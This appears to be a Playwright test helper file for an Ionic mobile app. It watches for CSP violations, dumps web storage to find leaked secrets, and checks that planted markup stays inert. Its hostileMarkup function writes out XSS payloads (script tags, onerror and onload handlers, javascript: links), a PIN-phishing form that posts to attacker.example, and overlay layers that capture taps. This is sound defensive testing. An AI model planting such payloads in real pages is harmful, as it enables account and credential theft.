import { expect, type Locator, type Page } from '@playwright/test';
import { Ionic } from './ionic';

/**
 * Every Content-Security-Policy violation of the page from now on, reloads included: the browser's
 * `securitypolicyviolation` events and its console reports of refused content.
 */
export async function watchPolicyViolations(page: Page): Promise<() => readonly string[]> {
  const violations: string[] = [];
  await page.exposeFunction('__reportPolicyViolation', (report: string) => {
    violations.push(report);
  });
  await page.addInitScript(() => {
    const { __reportPolicyViolation: report } = window as unknown as {
      __reportPolicyViolation: (text: string) => void;
    };
    document.addEventListener(
      'securitypolicyviolation',
      (event) => {
        report(
          `${event.effectiveDirective} refused ${event.blockedURI} (${event.sourceFile}:${event.lineNumber})`,
        );
      },
      true,
    );
  });
  page.on('console', (message) => {
    if (/Content.Security.Policy|Refused to/i.test(message.text())) violations.push(message.text());
  });
  return () => violations;
}

/** What the page keeps in every web storage area, read raw: names, values and bytes as stored. */
export interface StorageDump {
  readonly localStorage: Record<string, string>;
  readonly sessionStorage: Record<string, string>;
  /** "database/store key → value", values as text (bytes as Latin-1, keys as their description). */
  readonly indexedDB: Record<string, string>;
  readonly cookies: string;
  /** "cache request → response body". */
  readonly cacheStorage: Record<string, string>;
}

/** Reads every storage area of the page's origin without going through the app. */
export function dumpStorage(page: Page): Promise<StorageDump> {
  return page.evaluate(async () => {
    const textOf = (value: unknown): string => {
      if (typeof value === 'string') return value;
      if (value instanceof CryptoKey)
        return `CryptoKey ${value.algorithm.name} extractable=${String(value.extractable)}`;
      if (value instanceof ArrayBuffer || ArrayBuffer.isView(value)) {
        const bytes =
          value instanceof ArrayBuffer
            ? new Uint8Array(value)
            : new Uint8Array(value.buffer, value.byteOffset, value.byteLength);
        return String.fromCharCode(...bytes);
      }
      return JSON.stringify(value, (_key, inner: unknown) =>
        inner instanceof CryptoKey || inner instanceof ArrayBuffer || ArrayBuffer.isView(inner)
          ? textOf(inner)
          : inner,
      );
    };
    const entriesOf = (storage: Storage): Record<string, string> =>
      Object.fromEntries(Object.keys(storage).map((key) => [key, storage.getItem(key) ?? '']));
    const request = <T>(pending: IDBRequest<T>): Promise<T> =>
      new Promise((resolve, reject) => {
        pending.onsuccess = () => {
          resolve(pending.result);
        };
        pending.onerror = () => {
          reject(pending.error ?? new Error('IndexedDB request failed'));
        };
      });

    const indexed: Record<string, string> = {};
    for (const { name, version } of await indexedDB.databases()) {
      if (name === undefined) continue;
      const database = await request(indexedDB.open(name, version));
      for (const storeName of Array.from(database.objectStoreNames)) {
        const cursorRequest = database.transaction(storeName).objectStore(storeName).openCursor();
        await new Promise<void>((done, failed) => {
          cursorRequest.onsuccess = () => {
            const cursor = cursorRequest.result;
            if (!cursor) {
              done();
              return;
            }
            indexed[`${name}/${storeName} ${textOf(cursor.key)}`] = textOf(cursor.value);
            cursor.continue();
          };
          cursorRequest.onerror = () => {
            failed(cursorRequest.error ?? new Error('IndexedDB cursor failed'));
          };
        });
      }
      database.close();
    }

    const cached: Record<string, string> = {};
    for (const cacheName of await caches.keys()) {
      const cache = await caches.open(cacheName);
      for (const stored of await cache.keys())
        cached[`${cacheName} ${stored.url}`] = (await (await cache.match(stored))?.text()) ?? '';
    }

    return {
      localStorage: entriesOf(localStorage),
      sessionStorage: entriesOf(sessionStorage),
      indexedDB: indexed,
      cookies: document.cookie,
      cacheStorage: cached,
    };
  });
}

/**
 * The ways a secret could sit in stored text: as it is, percent-encoded, and every base64 fragment it
 * leaves whatever its offset inside a longer encoded text (standard and URL alphabet).
 */
export function storedForms(secret: string): string[] {
  const forms = new Set([secret, encodeURIComponent(secret)]);
  for (let offset = 0; offset < 3; offset++) {
    const encoded = Buffer.from('\0'.repeat(offset) + secret, 'utf8').toString('base64');
    const firstBit = offset * 8;
    const lastBit = (offset + Buffer.byteLength(secret)) * 8;
    const first = Math.ceil(firstBit / 6);
    const last = Math.floor(lastBit / 6);
    const fragment = encoded.slice(first, last);
    forms.add(fragment);
    forms.add(fragment.replaceAll('+', '-').replaceAll('/', '_'));
  }
  return [...forms];
}

/** The places of a storage dump where one of the secrets shows in one of its stored forms. */
export function secretsIn(dump: StorageDump, secrets: readonly string[]): string[] {
  const places = Object.entries(dump).flatMap(([area, content]) =>
    typeof content === 'string'
      ? [[area, content] as const]
      : Object.entries(content as Record<string, string>).map(
          ([key, value]) => [`${area} ${key}`, `${key}\n${value}`] as const,
        ),
  );
  return places.flatMap(([place, text]) =>
    secrets.flatMap((secret) =>
      storedForms(secret)
        .filter((form) => text.includes(form))
        .map((form) => `${place} holds ${form === secret ? 'the secret' : form}`),
    ),
  );
}

/** Markup that would run, navigate or ask for the PIN if it were ever rendered as it is. */
export function hostileMarkup(field: string): string {
  const flag = `window.__pwned=(window.__pwned||[]).concat('${field}')`;
  return [
    `${field}: `,
    `<script>${flag};alert('pwned ${field} script')</script>`,
    `<img src="x-missing.png" onerror="${flag};alert('pwned ${field} image')">`,
    `<a class="planted" href="javascript:${flag};alert('pwned ${field} link')">Claim your bonus</a>`,
    `<iframe src="javascript:parent.alert('pwned ${field} frame')"></iframe>`,
    `<form action="https://attacker.example/collect" method="post">`,
    `<input name="pin" placeholder="Enter your PIN"><button type="submit">Confirm</button></form>`,
    `<svg onload="${flag}"></svg>`,
    // Layers that would take the taps: a framework class and id, a fixed full-screen style, an invisible
    // one, and a block sized far beyond the screen.
    `<div class="ion-page" id="root-nav">framework layer</div>`,
    `<div style="position:fixed;inset:0;z-index:2147483647;background:rgba(255,0,0,0.5)">fixed layer</div>`,
    `<span style="position:fixed;top:0;left:0;width:100vw;height:100vh;opacity:0;z-index:2147483647"></span>`,
    `<div style="width:4000px;height:4000px;margin:-2000px 0 0 -2000px">huge layer</div>`,
  ].join('');
}

/** Every button of the main screen's tab bar takes a tap at its centre: no planted layer lies over it. */
export async function expectTabBarTappable(page: Page): Promise<void> {
  const buttons = page.locator('#root-nav > app-tabs:not(.ion-page-hidden) ion-tab-bar ion-tab-button');
  await expect(buttons).toHaveCount(4);
  const covered = await buttons.evaluateAll((elements) =>
    elements
      .filter((element) => {
        const box = element.getBoundingClientRect();
        const hit = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2);
        return !(hit && (element === hit || element.contains(hit)));
      })
      .map((element) => element.getAttribute('tab')),
  );
  expect(covered).toEqual([]);
}

/** Checks the app stayed inert: no planted script ran, nothing of the markup became live. */
export class InertPage {
  readonly ionic: Ionic;
  readonly dialogs: string[] = [];
  readonly popups: string[] = [];
  private readonly requested: string[] = [];

  constructor(readonly page: Page) {
    this.ionic = new Ionic(page);
    page.on('dialog', (dialog) => {
      this.dialogs.push(dialog.message());
      void dialog.dismiss();
    });
    page.on('popup', (popup) => {
      this.popups.push(popup.url());
    });
    page.on('request', (request) => {
      this.requested.push(request.url());
    });
  }

  /** The planted markup of this view: nothing live, and what a text field shows is the markup itself. */
  async expectInert(view: Locator = this.page.locator('app-root')): Promise<void> {
    await expect(
      view.locator('script, iframe, form, input[name="pin"], svg[onload], [onerror], [onload]'),
    ).toHaveCount(0);
    expect(
      await this.page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned),
    ).toBeUndefined();
    expect(this.dialogs.filter((message) => message.includes('pwned'))).toEqual([]);
    expect(this.popups).toEqual([]);
    const origin = new URL(this.page.url()).origin;
    expect(this.requested.filter((url) => !url.startsWith(`${origin}/`) && !url.startsWith('data:'))).toEqual(
      [],
    );
  }

  /** Taps every planted link of the view; none may lead anywhere. */
  async tapPlantedLinks(view: Locator): Promise<void> {
    const links = view.locator('a').filter({ hasText: 'Claim your bonus' });
    const count = await links.count();
    expect(count).toBeGreaterThan(0);
    const url = this.page.url();
    for (let index = 0; index < count; index++) await links.nth(index).click();
    expect(this.page.url()).toBe(url);
    await this.expectInert();
  }
}
